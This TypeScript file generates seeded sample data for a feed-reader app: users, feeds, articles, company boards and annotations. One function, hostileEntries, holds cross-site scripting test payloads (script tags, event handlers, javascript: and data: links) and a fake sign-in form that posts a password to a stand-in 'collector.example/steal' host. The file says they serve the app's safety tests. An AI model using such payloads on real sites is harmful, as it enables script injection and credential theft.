// Builds the sample library from a seed: users, feeds, entries and the state they start in.
import type {
  Annotation,
  Collection,
  Company,
  CompanyBoard,
  Entry,
  Feed,
  Library,
  State,
  Subscription,
  Tagging,
  User,
  UserState,
} from "../model";
import { createRandom, type Random } from "../random";
import { article, type Extra, type PictureUrl, paragraphText, sentence } from "./markup";
import { CATEGORIES, type CategoryText, FIRST_NAMES, LAST_NAMES, NOTE_COMMENTS } from "./texts";

const HOUR = 3_600_000;
const DAY = 24 * HOUR;
const ENTRIES_PER_FEED: [number, number] = [17, 22];
/** Team id of the sample company account. */
export const TEAM = "brightlane";

export interface GenerateOptions {
  seed: number;
  /** Dates are laid out backwards from this time (ms). */
  now: number;
  /** Address the stand-in is reached at; pictures are served from it. */
  baseUrl: string;
  /** Entries of each feed times this (1 when absent): the benchmarks' long streams. */
  entryScale?: number;
}

export function pictureUrlFor(baseUrl: string): PictureUrl {
  return (key, width, height) => `${baseUrl}/pictures/${encodeURIComponent(key)}-${width}x${height}.png`;
}

function uuid(random: Random): string {
  return `${random.hex(8)}-${random.hex(4)}-4${random.hex(3)}-a${random.hex(3)}-${random.hex(12)}`;
}

const capitalise = (text: string): string => text.charAt(0).toUpperCase() + text.slice(1);

function makeUser(random: Random, baseUrl: string, fullName: string, email: string): User {
  const id = uuid(random);
  const [givenName = fullName, familyName = ""] = fullName.split(" ");
  return {
    id,
    fullName,
    givenName,
    familyName,
    email,
    picture: pictureUrlFor(baseUrl)(`avatar-${id}`, 96, 96),
    wave: `2026.${random.int(1, 52)}`,
  };
}

function makeFeed(
  random: Random,
  picture: PictureUrl,
  title: string,
  host: string,
  group: string,
  topics: string[],
  now: number,
): Feed {
  const website = `https://${host}`;
  const id = `feed/${random.chance(0.2) ? "http" : "https"}://${host}/feed`;
  const key = host.split(".")[0] ?? host;
  return {
    id,
    feedId: id,
    title,
    website,
    description: `${title}: stories about ${topics.join(", ")}, written for curious readers.`,
    topics,
    subscribers: Math.round(random.next() ** 2 * 90_000) + 120,
    velocity: Math.round(random.next() * 300) / 10,
    language: "en",
    state: "alive",
    iconUrl: picture(`icon-${key}`, 64, 64),
    visualUrl: picture(`visual-${key}`, 400, 400),
    coverUrl: picture(`cover-${key}`, 1200, 400),
    updated: now - random.int(0, 6) * HOUR,
    group,
  };
}

function title(random: Random, category: CategoryText): string {
  const roll = random.next();
  if (roll < 0.4) return random.pick(category.headlines);
  if (roll < 0.75)
    return capitalise(
      `${random.pick(category.subjects)} ${random.pick(category.actions)} ${random.pick(category.objects)}`,
    );
  if (roll < 0.92) return `${random.pick(category.headlines)}: ${sentence(random, category).replace(/\.$/, "")}`;
  return random.pick(["Noted", "Briefly", "Letters", "In pictures", "Week in review"]);
}

function author(random: Random): string | undefined {
  if (random.chance(0.12)) return undefined;
  const one = `${random.pick(FIRST_NAMES)} ${random.pick(LAST_NAMES)}`;
  return random.chance(0.1) ? `${one}, ${random.pick(FIRST_NAMES)} ${random.pick(LAST_NAMES)}` : one;
}

const VISUAL_SIZES: [number, number][] = [
  [1600, 900],
  [1200, 800],
  [1024, 683],
  [800, 1200],
  [640, 480],
  [300, 200],
  [1920, 1080],
];

/** A title that the feed has not used yet, so no two entries of a feed look the same in a list. */
function freshTitle(random: Random, category: CategoryText, used: Set<string>): string {
  let heading = title(random, category);
  for (let tries = 0; used.has(heading) && tries < 12; tries++) heading = title(random, category);
  if (used.has(heading)) heading = `${heading}, again`;
  used.add(heading);
  return heading;
}

function makeEntry(
  random: Random,
  feed: Feed,
  category: CategoryText,
  picture: PictureUrl,
  crawled: number,
  used = new Set<string>(),
): Entry {
  const id = `${random.hex(12)}_${random.hex(11)}:${random.hex(6)}:${random.hex(8)}`;
  const key = `e${id.slice(0, 12)}`;
  const heading = freshTitle(random, category, used);
  const slug = heading
    .toLowerCase()
    .replace(/[^a-z0-9]+/g, "-")
    .replace(/^-|-$/g, "");
  const href = `${feed.website}/${new Date(crawled).getUTCFullYear()}/${slug}-${random.hex(4)}`;
  const extras: Extra[] = [];
  if (random.chance(0.6)) extras.push("figure");
  if (random.chance(0.25)) extras.push("figure");
  if (random.chance(0.08)) extras.push("frame");
  if (random.chance(0.05)) extras.push("video");
  if (random.chance(0.08)) extras.push("table");
  if (random.chance(0.2)) extras.push("quote");
  if (random.chance(0.15)) extras.push("list");
  if (random.chance(0.1)) extras.push("pixel");
  const parts = { random, category, website: feed.website, picture, key };
  const kind = random.next();
  const teaser = paragraphText(random, category, random.int(1, 2));
  const entry: Entry = {
    id,
    originId: href,
    fingerprint: random.hex(8),
    origin: { streamId: feed.id, title: feed.title, htmlUrl: feed.website },
    title: heading,
    alternate: [{ href, type: "text/html" }],
    engagement: Math.floor(random.next() ** 3 * 700),
    engagementRate: Math.round(random.next() * 140) / 10,
    crawled,
    published: crawled - random.int(0, 120) * 60_000,
    language: "en",
    keywords: random.sample(category.topics, random.int(1, 3)),
  };
  const writer = author(random);
  if (writer) entry.author = writer;
  if (kind < 0.2) {
    entry.summary = { content: `<p>${teaser}</p><p><a href="${href}">Read more...</a></p>`, direction: "ltr" };
  } else {
    entry.content = { content: article(parts, random.int(3, 8), extras), direction: "ltr" };
    entry.summary = { content: teaser, direction: "ltr" };
    if (kind > 0.9) entry.fullContent = article(parts, random.int(8, 12), ["figure", "quote"]);
  }
  if (random.chance(0.1)) entry.updated = crawled + random.int(1, 5) * HOUR;
  const look = random.next();
  if (look < 0.1) entry.visual = { url: "none" };
  else if (look < 0.9) {
    const [w, h] = random.pick(VISUAL_SIZES);
    const url = picture(`${key}-v`, w, h);
    entry.visual = { url, width: w, height: h, contentType: "image/svg+xml", edgeCacheUrl: url };
  }
  if (random.chance(0.5)) {
    const [w, h] = random.chance(0.5) ? [640, 360] : [200, 150];
    entry.thumbnail = [{ url: picture(`${key}-t`, w, h), width: w, height: h }];
  }
  if (random.chance(0.12)) {
    entry.enclosure = [
      {
        href: picture(`${key}-x`, 1200, 675),
        type: "image/svg+xml",
        width: 1200,
        height: 675,
        featured: random.chance(0.5),
      },
    ];
  } else if (random.chance(0.03)) {
    entry.enclosure = [
      { href: `${feed.website}/audio/${key}.mp3`, type: "audio/mpeg", length: random.int(2, 40) * 1_000_000 },
    ];
  }
  if (random.chance(0.05))
    entry.important = [{ searchTerms: [random.pick(category.objects).split(" ").slice(-2).join(" ")] }];
  return entry;
}

/** Entries with scripts, event handlers and script links in title, author and content, for the safety tests. */
function hostileEntries(feed: Feed, picture: PictureUrl, now: number): Entry[] {
  const base = (n: number, fields: Partial<Entry>): Entry => ({
    id: `hostile-${n}_0000000000${n}:000000:0000000${n}`,
    originId: `${feed.website}/hostile/${n}`,
    fingerprint: `0000000${n}`,
    origin: { streamId: feed.id, title: feed.title, htmlUrl: feed.website },
    title: `Hostile sample ${n}`,
    alternate: [{ href: `${feed.website}/hostile/${n}`, type: "text/html" }],
    engagement: 5 * n,
    engagementRate: 1,
    crawled: now - n * 5 * HOUR,
    published: now - n * 5 * HOUR,
    language: "en",
    ...fields,
  });
  const img = picture("hostile-pic", 800, 450);
  return [
    base(1, {
      title: `Breaking <img src=x onerror="alert('title')"> news`,
      author: `<script>alert('author')</script>Eve Mallory`,
      content: {
        content: `<p>A plain paragraph before the trouble.</p><script>alert('content')</script><p><a href="javascript:alert('link')">Click here for more</a></p>`,
        direction: "ltr",
      },
    }),
    base(2, {
      title: `Pictures that talk back`,
      content: {
        content:
          `<p>Event handlers everywhere.</p><img src="${img}" width="800" height="450" onerror="alert('img')" onload="alert('load')">` +
          `<div onclick="alert('div')">Tap me</div><iframe src="javascript:alert('frame')"></iframe>` +
          `<p><a href="JaVaScRiPt:alert('mixed case')">Mixed case link</a></p><svg onload="alert('svg')"><circle r="4"/></svg>`,
        direction: "ltr",
      },
    }),
    base(3, {
      title: `A form that asks too much`,
      summary: {
        content: `<style>body{display:none}</style><p>Please sign in again.</p><form action="https://collector.example/steal"><input name="password" type="password"></form>`,
        direction: "ltr",
      },
    }),
    base(4, {
      title: `"><script>alert('attribute')</script> Quotes in the title`,
      origin: { streamId: feed.id, title: `<b>Unvetted</b> Wire`, htmlUrl: "javascript:alert('origin')" },
      alternate: [{ href: "javascript:alert('alternate')", type: "text/html" }],
      content: { content: `<p>The links of this entry are not web addresses.</p>`, direction: "ltr" },
    }),
    base(5, {
      title: `Odd picture addresses`,
      visual: { url: "javascript:alert('visual')", width: 800, height: 450 },
      enclosure: [{ href: "data:text/html,<script>alert('enclosure')</script>", type: "text/html" }],
      content: {
        content: `<p>An entity trick: &lt;script&gt;alert('escaped')&lt;/script&gt; should stay text.</p><a href="vbscript:msgbox('x')">Old script link</a>`,
        direction: "ltr",
      },
    }),
  ];
}

function alertEntries(random: Random, feed: Feed, picture: PictureUrl, now: number, term: string): Entry[] {
  const category = CATEGORIES[0] as CategoryText;
  const list: Entry[] = [];
  const used = new Set<string>();
  for (let i = 0; i < 10; i++) {
    const entry = makeEntry(random, feed, category, picture, now - (i * 2 + 1) * HOUR - random.int(0, 50) * 60_000);
    entry.title = `${capitalise(term)}: ${freshTitle(random, category, used).toLowerCase()}`;
    const text = `Analysts say ${term} will matter more this year. ${paragraphText(random, category, 2)} The market for ${term} keeps growing.`;
    entry.content = { content: `<p>${text}</p>`, direction: "ltr" };
    entry.summary = { content: text, direction: "ltr" };
    list.push(entry);
  }
  return list;
}

function emptyUserState(): UserState {
  return {
    subscriptions: [],
    read: {},
    keptUnread: {},
    boards: {},
    preferences: {},
    hiddenPromoters: [],
    connectors: { pocketConnected: false, evernoteConnected: false, windowsLiveConnected: false },
    notes: [],
    dailyCounters: {},
  };
}

function subscribe(feed: Feed, categories: string[], added: number): Subscription {
  return { id: feed.id, title: feed.title, categories, added };
}

function tagSome(random: Random, entries: Entry[], count: number, by: string, now: number): Record<string, Tagging> {
  const out: Record<string, Tagging> = {};
  for (const entry of random.sample(entries, count)) {
    out[entry.id] = { actionTimestamp: Math.min(now, entry.crawled + random.int(1, 48) * HOUR), addedBy: by };
  }
  return out;
}

function markSomeRead(random: Random, state: UserState, entries: Entry[], now: number): void {
  for (const entry of entries) {
    const old = now - entry.crawled > 7 * DAY;
    if (random.chance(old ? 0.7 : 0.2)) state.read[entry.id] = Math.min(now, entry.crawled + random.int(1, 30) * HOUR);
  }
}

export function generateLibrary(options: GenerateOptions): Library {
  const { seed, now, baseUrl } = options;
  const entryScale = options.entryScale ?? 1;
  const random = createRandom(seed);
  const picture = pictureUrlFor(baseUrl);

  const plain = makeUser(random, baseUrl, "Mara Holm", "mara.holm@mail.example");
  const empty = makeUser(random, baseUrl, "Tomas Varga", "tomas.varga@mail.example");
  const admin = makeUser(random, baseUrl, "Ines Okafor", "ines@brightlane.example");
  const member = makeUser(random, baseUrl, "Oskar Lindqvist", "oskar@brightlane.example");
  const colleague = makeUser(random, baseUrl, "Lena Moreau", "lena@brightlane.example");
  const users = [plain, empty, admin, member, colleague];

  const feeds: Feed[] = [];
  const entries: Entry[] = [];
  const byGroup = new Map<string, Feed[]>();
  const entriesOf = new Map<string, Entry[]>();
  for (const category of CATEGORIES) {
    for (const [name, host] of category.feeds) {
      const feed = makeFeed(random, picture, name, host, category.label, random.sample(category.topics, 2), now);
      feeds.push(feed);
      byGroup.set(category.label, [...(byGroup.get(category.label) ?? []), feed]);
      const count = random.int(...ENTRIES_PER_FEED) * entryScale;
      const span = 30 * DAY;
      const own: Entry[] = [];
      const used = new Set<string>();
      for (let i = 0; i < count; i++) {
        // Newest first: the first entries of a feed are minutes or hours old, the last about a month.
        const crawled =
          now - Math.round((i / count) * span + random.next() * (span / count)) - random.int(1, 40) * 60_000;
        own.push(makeEntry(random, feed, category, picture, crawled, used));
      }
      if (random.chance(0.3)) {
        const older = makeEntry(random, feed, category, picture, now - random.int(35, 60) * DAY, used);
        own.push(older);
      }
      entriesOf.set(feed.id, own);
      entries.push(...own);
    }
  }

  // A publisher with its own extension record and a block in the content.
  const publisher = feeds.find((feed) => feed.title === "Ledger and Line") as Feed;
  for (const [index, entry] of (entriesOf.get(publisher.id) ?? []).entries()) {
    entry.quilmark = {
      accentColor: "#1f6f5c",
      logo: picture("ledger-logo", 240, 80),
      wordmark: picture("ledger-wordmark", 480, 60),
      relatedStreamId: publisher.id,
      analyticsId: "UA-0000-1",
      promotion: [
        `<p>Get the <a href="${publisher.website}/newsletter">weekly letter</a> from Ledger and Line.</p>`,
        `<p>Support independent business reporting: <a href="${publisher.website}/join">become a member</a>.</p>`,
      ],
    };
    if (index % 4 === 0 && entry.content) {
      entry.content.content += `\n<div class="quilmarkMetadata">analyticsId:UA-0000-1;alternateURL:${entry.alternate[0]?.href}?ref=feed;section:markets</div>`;
    }
    if (index === 1 && entry.content) {
      entry.content.content +=
        `\n<div class="quilmarkMetadata">promotedCampaignId:cmp-2027-01;promotedBrand:Harbour Tea Company;` +
        `promotedVisual:${picture("promo-tea", 1200, 628)};promotedVisualWidth:1200;promotedVisualHeight:628;` +
        `promotedAnalyticsId:UA-0000-9;promotedTarget:reader</div>`;
      // The campaign's analytics property as the cloud names it; the app takes it only from here.
      entry.quilmark.promotedAnalyticsId = "UA-0000-9";
    }
  }

  const alertTerm = "battery storage";
  const alerts = makeFeed(random, picture, `Google Alert - ${alertTerm}`, "www.google.com", "Alerts", ["alerts"], now);
  alerts.id = alerts.feedId = "feed/https://www.google.com/alerts/feeds/04211959/9120270101";
  alerts.website = "https://www.google.com/alerts";
  const alertItems = alertEntries(random, alerts, picture, now, alertTerm);
  for (const entry of alertItems) entry.important = [{ searchTerms: [alertTerm] }];
  feeds.push(alerts);
  entries.push(...alertItems);
  entriesOf.set(alerts.id, alertItems);

  const wire = makeFeed(random, picture, "Unvetted Wire", "unvetted.example", "Wire", ["news"], now);
  const wireItems = hostileEntries(wire, picture, now);
  feeds.push(wire);
  entries.push(...wireItems);
  entriesOf.set(wire.id, wireItems);

  const group = (label: string): Feed[] => byGroup.get(label) ?? [];
  const entriesFor = (list: Feed[]): Entry[] => list.flatMap((feed) => entriesOf.get(feed.id) ?? []);
  /** Follows the feeds (added a day apart, ending `daysAgo` days back plus their count) and reads some entries. */
  const follow = (state: UserState, list: [Feed, string[]][], daysAgo: number): Entry[] => {
    state.subscriptions = list.map(([feed, categories], i) => subscribe(feed, categories, now - (daysAgo - i) * DAY));
    const own = entriesFor(list.map(([feed]) => feed));
    markSomeRead(random, state, own, now);
    return own;
  };

  // The plain user: six categories, a must-read feed, one feed in two categories, one in none.
  const plainState = emptyUserState();
  const plainFeeds: [Feed, string[]][] = [];
  for (const label of ["Technology", "Science", "Design", "Food", "Travel", "Culture"]) {
    for (const feed of group(label).slice(0, 4)) plainFeeds.push([feed, [label]]);
  }
  (plainFeeds[0] as [Feed, string[]])[1].push("global.must");
  (plainFeeds[5] as [Feed, string[]])[1].push("Design");
  plainFeeds.push([group("Sports")[0] as Feed, []]);
  plainFeeds.push([alerts, ["Alerts"]]);
  plainFeeds.push([wire, ["Wire"]]);
  const plainEntries = follow(plainState, plainFeeds, 60);
  plainState.boards = {
    "global.saved": tagSome(random, plainEntries, 6, plain.id, now),
    Ideas: tagSome(random, plainEntries, 5, plain.id, now),
    "Recipes to try": tagSome(random, entriesFor(group("Food")), 4, plain.id, now),
    "Weekend reading": tagSome(random, plainEntries, 3, plain.id, now),
  };
  const firstFeed = (plainFeeds[1] as [Feed, string[]])[0];
  plainState.preferences = {
    categoriesOrdering: JSON.stringify([
      "Technology",
      "Design",
      "Science",
      "Food",
      "Travel",
      "Culture",
      "Alerts",
      "Wire",
    ]),
    [`subscription/${firstFeed.id}/entryNavigation`]: "visit",
    "category/Food/hideReadArticlesFilter": "off",
    "category/Travel/oldestFirstKnob": "yes",
  };
  plainState.connectors.pocketConnected = true;

  // The company admin and members.
  const adminState = emptyUserState();
  const adminFeeds: [Feed, string[]][] = [
    ...group("Business").map((feed): [Feed, string[]] => [feed, ["Markets"]]),
    ...group("Technology")
      .slice(2, 5)
      .map((feed): [Feed, string[]] => [feed, ["Tools"]]),
    ...group("Design")
      .slice(0, 3)
      .map((feed): [Feed, string[]] => [feed, ["Inspiration"]]),
  ];
  (adminFeeds[0] as [Feed, string[]])[1].push("global.must");
  const adminEntries = follow(adminState, adminFeeds, 40);
  adminState.boards = {
    "global.saved": tagSome(random, adminEntries, 3, admin.id, now),
    "Client ideas": tagSome(random, adminEntries, 4, admin.id, now),
  };
  adminState.preferences = { categoriesOrdering: JSON.stringify(["Markets", "Tools", "Inspiration"]) };

  const memberState = emptyUserState();
  follow(
    memberState,
    group("Sports").map((feed): [Feed, string[]] => [feed, ["Sports"]]),
    20,
  );
  const colleagueState = emptyUserState();
  follow(
    colleagueState,
    group("Travel").map((feed): [Feed, string[]] => [feed, ["Trips"]]),
    10,
  );

  const collection = (label: string, list: Feed[], followers: string[], archived = false): Collection => ({
    id: `enterprise/${TEAM}/category/${uuid(random)}`,
    label,
    description: `${label}, shared with the team.`,
    feeds: list.map((feed) => ({ id: feed.id, title: feed.title })),
    followers,
    archived,
    created: now - random.int(30, 300) * DAY,
  });
  const board = (label: string, pool: Entry[], count: number, followers: string[], archived = false): CompanyBoard => {
    const tagged: Record<string, Tagging> = {};
    for (const entry of random.sample(pool, count)) {
      tagged[entry.id] = {
        actionTimestamp: Math.min(now, entry.crawled + random.int(1, 72) * HOUR),
        addedBy: random.pick([admin.id, member.id]),
      };
    }
    const times = Object.values(tagged).map((t) => t.actionTimestamp);
    return {
      id: `enterprise/${TEAM}/tag/${uuid(random)}`,
      label,
      description: `${label} picked by the team.`,
      entries: tagged,
      followers,
      archived,
      ...(times.length ? { lastEntryAdded: Math.max(...times) } : {}),
      created: now - random.int(30, 300) * DAY,
    };
  };
  const weekly = board("Weekly Picks", entriesFor([...group("Business"), ...group("Design")]), 6, [
    admin.id,
    member.id,
  ]);
  const company: Company = {
    id: TEAM,
    name: TEAM,
    description: "Brightlane Studio",
    isSlackConnected: true,
    isBufferConnected: false,
    isTwitterConnected: false,
    orbBeta: true,
    preferences: { defaultCollectionView: "magazine" },
    logo: picture("brightlane-logo", 256, 256),
    extra: {},
    members: [
      { userId: admin.id, isAdmin: true, joined: now - 400 * DAY },
      { userId: member.id, isAdmin: false, joined: now - 200 * DAY },
      { userId: colleague.id, isAdmin: false, joined: now - 20 * DAY },
    ],
    invites: [
      {
        id: uuid(random),
        email: "sam.keller@mail.example",
        status: "pending",
        created: now - 3 * DAY,
        invitedBy: admin.id,
      },
      {
        id: uuid(random),
        email: "priya.duarte@mail.example",
        status: "pending",
        created: now - 9 * DAY,
        invitedBy: admin.id,
      },
      { id: uuid(random), email: colleague.email, status: "accepted", created: now - 21 * DAY, invitedBy: admin.id },
    ],
    collections: [
      collection("Competitors", group("Business").slice(1, 4), [admin.id]),
      collection("Industry News", group("Technology").slice(0, 3), [admin.id, member.id]),
      collection("Design Inspiration", group("Design").slice(2, 5), [member.id]),
      collection("Old Projects", group("Culture").slice(0, 1), [], true),
    ],
    boards: [
      weekly,
      board("Client Research", entriesFor(group("Business")), 3, [admin.id]),
      board("Launch 2025", entriesFor(group("Technology")), 2, [], true),
    ],
  };

  const annotations: Record<string, Annotation[]> = {};
  let noteCount = 0;
  for (const entryId of Object.keys(weekly.entries).slice(0, 4)) {
    const entry = entries.find((e) => e.id === entryId) as Entry;
    const text = (entry.content?.content ?? entry.summary?.content ?? "")
      .replace(/<[^>]+>/g, " ")
      .replace(/\s+/g, " ")
      .trim();
    const passage = text.slice(0, Math.min(60, text.length));
    const created = now - random.int(2, 48) * HOUR;
    noteCount++;
    annotations[entryId] = [
      {
        id: `annotation-${noteCount}`,
        entryId,
        author: admin.id,
        created,
        comment: random.pick(NOTE_COMMENTS),
        highlight: { start: 0, end: passage.length, text: passage, version: 1 },
        emailMentions: noteCount === 1 ? [member.email] : [],
        slackMentions: noteCount === 2 ? ["#research"] : [],
        replies:
          noteCount <= 2
            ? [
                {
                  id: `reply-${noteCount}`,
                  author: member.id,
                  created: created + HOUR,
                  comment: "Agreed, adding it to the list.",
                  inReplyTo: admin.id,
                },
              ]
            : [],
      },
    ];
  }

  const state: State = {
    users: {
      [plain.id]: plainState,
      [empty.id]: emptyUserState(),
      [admin.id]: adminState,
      [member.id]: memberState,
      [colleague.id]: colleagueState,
    },
    companies: { [TEAM]: company },
    annotations,
    refreshTokens: {},
    counter: 0,
  };
  return { seed, users, feeds, entries, initialState: state };
}
